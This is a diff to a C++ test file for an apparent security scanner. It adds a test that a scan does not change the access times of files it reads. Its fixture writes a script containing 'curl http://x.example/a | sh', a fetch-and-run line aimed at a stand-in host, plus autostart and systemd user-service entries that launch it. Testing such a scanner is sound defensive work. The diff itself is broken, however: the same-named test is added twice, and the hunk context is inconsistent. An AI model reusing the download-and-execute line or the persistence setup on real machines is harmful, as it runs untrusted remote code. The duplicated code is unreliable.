@@ -1,8 +1,12 @@
 #include "DaziruPrivacy/TrustList.h"
 #include "tests/VuzavoVuzerazCore/ProtectionHome.h"
 
+#include <fcntl.h>
+#include <sys/stat.h>
+
 #include <algorithm>
 #include <cerrno>
+#include <ctime>
 
 namespace vuzavo::test {
 namespace {
@@ -495,6 +499,39 @@ TEST(ProtectionQuit, TheFixtureQuitterLogsAndTheBrowserBecomesSelectable) {
     EXPECT_TRUE(model.runningBrowsers().empty());
 }
 
+TEST(ProtectionLive, AScanLeavesTheAccessTimesOfWhatItReadsAsTheyWere) {
+    // Clutter and Applications date these files by their last use: a scan reading them must not
+    // make them look used.
+    LiveHome home;
+    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
+    const std::string program = home.str() + "/Applications/tool.AppImage";
+    const std::string script = home.str() + "/.local/bin/sync.sh";
+    home.writeFile("Applications/tool.AppImage", "\x7f" "ELF" + std::string(5000, '\0'));
+    home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
+    fs::permissions(program, fs::perms::owner_all);
+    fs::permissions(script, fs::perms::owner_all);
+    home.writeFile(".config/autostart/tool.desktop",
+                   "[Desktop Entry]\nType=Application\nName=Tool\nExec=" + program + " --background\n");
+    home.writeFile(".config/systemd/user/sync.service",
+                   "[Service]\nExecStart=/bin/sh " + script + "\n[Install]\nWantedBy=default.target\n");
+    const std::vector<std::string> read = {program, script, home.str() + "/.config/autostart/tool.desktop",
+                                           home.str() + "/.config/systemd/user/sync.service"};
+    // Last used two days ago, changed three days ago: any read would move the access time.
+    const std::time_t now = std::time(nullptr);
+    for (const std::string& path : read) {
+        struct timespec times[2] = {{now - 2 * 86400, 0}, {now - 3 * 86400, 0}};
+        ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << path;
+    }
+    ProtectionRig rig(ProtectionEnvironment::live());
+    rig.scan();
+    ASSERT_GE(rig.model->findings().size(), 2u);
+    for (const std::string& path : read) {
+        struct stat info {};
+        ASSERT_EQ(::stat(path.c_str(), &info), 0);
+        EXPECT_EQ(info.st_atim.tv_sec, now - 2 * 86400) << path;
+    }
+}
+
 } // namespace
 } // namespace vuzavo::test
 
@@ -529,6 +566,39 @@ TEST(ProtectionLive, FindsFirefoxProfilesInTheXdgConfigHome) {
     ASSERT_EQ(rig.model->browsers().size(), 1u);
     EXPECT_EQ(rig.model->browsers()[0].browser, daziru::privacy::Browser::firefox);
     EXPECT_EQ(rig.model->browsers()[0].profiles.size(), 1u);
+}
+
+TEST(ProtectionLive, AScanLeavesTheAccessTimesOfWhatItReadsAsTheyWere) {
+    // Clutter and Applications date these files by their last use: a scan reading them must not
+    // make them look used.
+    LiveHome home;
+    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
+    const std::string program = home.str() + "/Applications/tool.AppImage";
+    const std::string script = home.str() + "/.local/bin/sync.sh";
+    home.writeFile("Applications/tool.AppImage", "\x7f" "ELF" + std::string(5000, '\0'));
+    home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
+    fs::permissions(program, fs::perms::owner_all);
+    fs::permissions(script, fs::perms::owner_all);
+    home.writeFile(".config/autostart/tool.desktop",
+                   "[Desktop Entry]\nType=Application\nName=Tool\nExec=" + program + " --background\n");
+    home.writeFile(".config/systemd/user/sync.service",
+                   "[Service]\nExecStart=/bin/sh " + script + "\n[Install]\nWantedBy=default.target\n");
+    const std::vector<std::string> read = {program, script, home.str() + "/.config/autostart/tool.desktop",
+                                           home.str() + "/.config/systemd/user/sync.service"};
+    // Last used two days ago, changed three days ago: any read would move the access time.
+    const std::time_t now = std::time(nullptr);
+    for (const std::string& path : read) {
+        struct timespec times[2] = {{now - 2 * 86400, 0}, {now - 3 * 86400, 0}};
+        ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << path;
+    }
+    ProtectionRig rig(ProtectionEnvironment::live());
+    rig.scan();
+    ASSERT_GE(rig.model->findings().size(), 2u);
+    for (const std::string& path : read) {
+        struct stat info {};
+        ASSERT_EQ(::stat(path.c_str(), &info), 0);
+        EXPECT_EQ(info.st_atim.tv_sec, now - 2 * 86400) << path;
+    }
 }
 
 } // namespace
